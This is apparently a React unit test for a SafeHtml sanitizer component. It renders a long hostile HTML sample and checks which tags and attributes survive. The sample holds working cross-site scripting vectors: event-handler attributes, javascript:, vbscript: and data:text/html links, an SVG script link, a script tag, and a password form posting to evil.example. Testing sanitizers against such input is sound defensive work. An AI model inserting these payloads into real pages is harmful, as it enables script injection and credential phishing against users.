/*
 * Renders SafeHtml with one long sample of server markup and reads the resulting DOM, then with
 * three short inputs whose text must come through unchanged. The sample mixes markup to keep with
 * markup to drop, and its links and pictures can be found by id or title, so an assertion can tell
 * a removed element from a removed attribute. Since the checks look at the rendered container,
 * they cover the purifier's options, its attribute hook and the component together.
 */
import { render } from '@testing-library/react';
import { SafeHtml } from './SafeHtml';

/**
 * Only the prefix matters to these checks: the URL pattern accepts data:image/png; but not
 * data:image/svg+xml, which the sample also contains.
 */
const PNG = 'data:image/png;base64,iVBORw0KGgo=';

// A description as a compromised or careless back end might send it.
const HOSTILE = `
  <h3 id="pack-title">Wellness <b>Starter</b> Pack</h3>
  <p style="position:fixed;inset:0;background:red">Daily <a href="https://maros.example/info" title="more">details</a></p>
  <img id="ok-web" src="https://maros.example/pack.png" alt="pack">
  <img id="ok-data" src="${PNG}">
  <form action="https://evil.example/steal"><input name="password"><button formaction="https://evil.example">Sign in</button></form>
  <textarea>x</textarea><select><option>1</option></select>
  <iframe src="https://evil.example"></iframe>
  <style>#root { display: none }</style>
  <img id="handler" src="https://maros.example/x.png" onerror="alert(1)" onload="alert(2)">
  <a id="js" href="javascript:alert(3)">js</a>
  <a id="js-spaced" href=" JaVaScRiPt:alert(4)">js</a>
  <a id="vb" href="vbscript:msgbox(5)">vb</a>
  <a id="data-html" href="data:text/html;base64,PHNjcmlwdD5hbGVydCg2KTwvc2NyaXB0Pg==">data</a>
  <img id="data-svg" src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">
  <a id="relative" href="#/login">relative</a>
  <a id="protocol-relative" href="//evil.example/x">protocol-relative</a>
  <a id="mail" href="mailto:someone@example.com">mail</a>
  <svg><a xlink:href="javascript:alert(7)"><text>svg</text></a></svg>
  <object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">
  <script>alert(8)</script>
  <div data-x="1" onclick="alert(9)">tap</div>
`;

describe('SafeHtml', () => {
  it('keeps text, formatting, web links and pictures of a hostile sample, and nothing else', () => {
    const { container } = render(<SafeHtml html={HOSTILE} />);
    expect(container.querySelector('#pack-title')).toHaveTextContent('Wellness Starter Pack');
    expect(container.querySelector('b')).toHaveTextContent('Starter');
    // The link is looked up by its title, so this fails if either the title or the href is lost.
    expect(container.querySelector('a[title="more"]')).toHaveAttribute(
      'href',
      'https://maros.example/info',
    );
    expect(container.querySelector('#ok-web')).toHaveAttribute(
      'src',
      'https://maros.example/pack.png',
    );
    expect(container.querySelector('#ok-data')).toHaveAttribute('src', PNG);

    // The second argument of expect names the tag in the failure message; without it a failing
    // loop would not say which one was left.
    for (const tag of ['form', 'input', 'button', 'textarea', 'select', 'option', 'iframe']) {
      expect(container.querySelector(tag), tag).toBeNull();
    }
    for (const tag of ['style', 'script', 'svg', 'object', 'embed']) {
      expect(container.querySelector(tag), tag).toBeNull();
    }
    const attributes = [...container.querySelectorAll('*')].flatMap((el) =>
      [...el.attributes].map((a) => a.name),
    );
    // Comparing with an empty list makes a failure print the names left over. The ending "action"
    // covers both action and formaction, and "^on" covers onerror, onload and onclick.
    expect(attributes.filter((name) => /^on|^style$|^data-|action$/.test(name))).toEqual([]);
    for (const id of [
      'js',
      'js-spaced',
      'vb',
      'data-html',
      'relative',
      'protocol-relative',
      'mail',
    ]) {
      expect(container.querySelector(`#${id}`), id).not.toHaveAttribute('href');
    }
    expect(container.querySelector('#data-svg')).not.toHaveAttribute('src');
    expect(container.querySelector('#handler')).toHaveAttribute(
      'src',
      'https://maros.example/x.png',
    );
    // Losing onclick and data-x must not cost the div its text.
    expect(container).toHaveTextContent('tap');
  });

  it.each([
    [null, ''],
    ['', ''],
    ['plain text & more', 'plain text & more'],
  ])('shows %j as the text %j', (html, text) => {
    // Null and the empty string skip the sanitizer and give an empty div. The id lands on that
    // div, so finding "#x" also shows that the prop is passed on.
    const { container } = render(<SafeHtml html={html} id="x" />);
    expect(container.querySelector('#x')!.textContent).toBe(text);
  });
});
